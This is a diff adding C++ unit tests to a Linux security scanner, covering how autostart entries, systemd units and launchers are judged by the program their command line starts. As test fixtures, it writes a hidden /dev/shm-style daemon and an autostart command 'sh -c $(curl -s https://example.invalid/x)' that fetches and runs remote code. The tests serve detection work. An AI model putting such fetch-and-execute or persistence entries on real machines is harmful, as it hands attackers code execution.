@@ -9,6 +9,7 @@
 #include "Platform/Tasks.hpp"
 #include "Support/Scanners/MacLayouts.hpp"
 #include "Support/EscapedPaths.hpp"
+#include "Support/Scanners/CommandForms.hpp"
 #include "Support/TempFolder.hpp"
 
 #include <gtest/gtest.h>
@@ -901,6 +902,110 @@ TEST(SecurityScannerLinux, AMissingProgramInATemporaryFolderIsStillAnAlarm) {
     EXPECT_EQ(item->reason, S::whyTemporaryProgram(gone.native()) + " " + S::whyMissingProgram(gone.native()));
     EXPECT_EQ(SecurityScanner::watchFindings(entry, linux.options),
               (std::pair<std::string, std::string>{std::string(S::checkTemporaryProgram), "high"}));
+}
+
+// What an autostart entry, a unit or a launcher runs is read past its
+// runners: a program started through a shell's command line, env or env -S
+// has the findings, severity and program of the same program started directly.
+TEST(SecurityScannerLinux, AJobOrAppIsJudgedByTheProgramItsCommandLineStarts) {
+    Linux linux;
+    const URL present = linux.program("shm/.x/upd");
+    const URL gone = linux.temp / "shm/.x/gone";
+    const URL unsignedTool = linux.program("opt/tool/bin/tool");
+    linux.options.check = [&](const URL& url, bool) {
+        return url == unsignedTool || url == present ? SignatureStatus::unsigned_() : SignatureStatus::apple();
+    };
+    struct Job {
+        URL url;
+        std::string program;
+        std::size_t form;
+    };
+    std::vector<Job> jobs;
+    for (const URL& program : {present, gone, unsignedTool}) {
+        const auto forms = test::commandForms(program, "--daemon");
+        for (std::size_t i = 0; i < forms.size(); ++i) {
+            const std::string name = program.filename().native() + std::to_string(i);
+            jobs.push_back({linux.entry("home/.config/autostart/" + name + ".desktop", forms[i].exec), name, i});
+            jobs.push_back({linux.temp.write("home/.config/systemd/user/" + name + ".service",
+                                             "[Service]\nExecStart=" + forms[i].execStart + "\n"),
+                            name, i});
+            jobs.push_back({linux.entry("home/.local/share/applications/" + name + ".desktop", forms[i].exec), name, i});
+        }
+    }
+    const auto result = linux.scan();
+    std::map<std::string, const ScanItem*> direct; // by the folder and program
+    for (const auto& job : jobs) {
+        const std::string key = job.url.parent_path().native() + job.program.substr(0, job.program.size() - 1);
+        const ScanItem* item = itemAt(result, job.url);
+        // A launcher of a program that isn't there is no app to judge, however it starts it.
+        if (job.program.starts_with("gone") && job.url.parent_path().filename() == "applications") {
+            EXPECT_EQ(item, nullptr) << job.url;
+            continue;
+        }
+        if (job.form == 0) {
+            ASSERT_TRUE(item) << job.url;
+            direct[key] = item;
+            continue;
+        }
+        SCOPED_TRACE(job.url.native());
+        const ScanItem* first = direct.at(key);
+        ASSERT_TRUE(item);
+        EXPECT_EQ(item->category, first->category);
+        EXPECT_EQ(item->badge, first->badge);
+        EXPECT_EQ(item->reason, first->reason);
+        EXPECT_EQ(item->tags, first->tags);
+    }
+    // The direct forms themselves, as the rules judge them.
+    const auto at = [&](const std::string& rel) { return itemAt(result, linux.temp / rel); };
+    EXPECT_EQ(at("home/.config/autostart/upd0.desktop")->tags.at("checks"),
+              std::string(S::checkHiddenProgram) + ", " + std::string(S::checkTemporaryProgram) + ", " +
+                  std::string(S::checkUnsignedProgram));
+    EXPECT_EQ(at("home/.config/systemd/user/gone0.service")->tags.at("program"), gone.native());
+    EXPECT_EQ(at("home/.config/systemd/user/gone0.service")->badge, "high");
+    EXPECT_EQ(at("home/.local/share/applications/tool0.desktop")->category, S::checkUnsignedApp);
+    EXPECT_EQ(at("home/.local/share/applications/tool0.desktop")->badge, "medium");
+}
+
+// A command line that doesn't tell which program it starts is never passed
+// as clean: it is a finding of its own, beside those of every program it
+// names, unless the package manager vouches for its file unchanged.
+TEST(SecurityScannerLinux, ACommandLineThatDoesntTellItsProgramIsAFinding) {
+    Linux linux;
+    const URL gone = linux.temp / "shm/.x/gone";
+    const std::string word = test::shellWord(gone.native());
+    const URL piped = linux.entry("home/.config/autostart/piped.desktop",
+                                  "sh -c " + test::execArgument(word + " --daemon | logger -t upd"));
+    const URL fetched = linux.entry("home/.config/autostart/fetched.desktop",
+                                    "sh -c " + test::execArgument("$(curl -s https://example.invalid/x)"));
+    const URL launcher = linux.entry("home/.local/share/applications/fetched.desktop",
+                                     "sh -c " + test::execArgument("$(curl -s https://example.invalid/x)"));
+    const URL stock = linux.temp.write("etc/systemd/system/stock.service",
+                                       "[Service]\nExecStart=/bin/sh -c " +
+                                           test::unitArgument("echo started | logger") + "\n");
+    linux.options.check = [&](const URL& url, bool) {
+        return url == piped || url == fetched || url == launcher ? SignatureStatus::unsigned_() : SignatureStatus::apple();
+    };
+    const auto result = linux.scan();
+    ASSERT_TRUE(itemAt(result, piped));
+    EXPECT_EQ(itemAt(result, piped)->category, S::checkTemporaryProgram);
+    EXPECT_EQ(itemAt(result, piped)->tags.at("checks"),
+              std::string(S::checkUntoldCommand) + ", " + std::string(S::checkTemporaryProgram) + ", " +
+                  std::string(S::checkMissingProgram));
+    // logger is on no search path of the test's: missing too, with a reason of its own.
+    EXPECT_EQ(itemAt(result, piped)->tags.at("program"), gone.native() + ", logger");
+    EXPECT_EQ(itemAt(result, piped)->reason, S::whyUntoldCommand("sh -c \"" + word + " --daemon | logger -t upd\"") + " " +
+                                                 S::whyTemporaryProgram(gone.native()) + " " +
+                                                 S::whyMissingProgram(gone.native()) + " " + S::whyMissingProgram("logger"));
+    for (const URL& url : {fetched, launcher}) {
+        ASSERT_TRUE(itemAt(result, url)) << url;
+        EXPECT_EQ(itemAt(result, url)->category, S::checkUntoldCommand);
+        EXPECT_EQ(itemAt(result, url)->badge, "medium");
+        // As the entry writes it.
+        EXPECT_EQ(itemAt(result, url)->reason, S::whyUntoldCommand("sh -c \"\\$(curl -s https://example.invalid/x)\""));
+    }
+    EXPECT_EQ(itemAt(result, stock), nullptr);
+    EXPECT_EQ(SecurityScanner::watchFindings(fetched, linux.options),
+              (std::pair<std::string, std::string>{std::string(S::checkUntoldCommand), "medium"}));
 }
 
 // A stock unit whose program is absent on purpose (its conditions keep it from
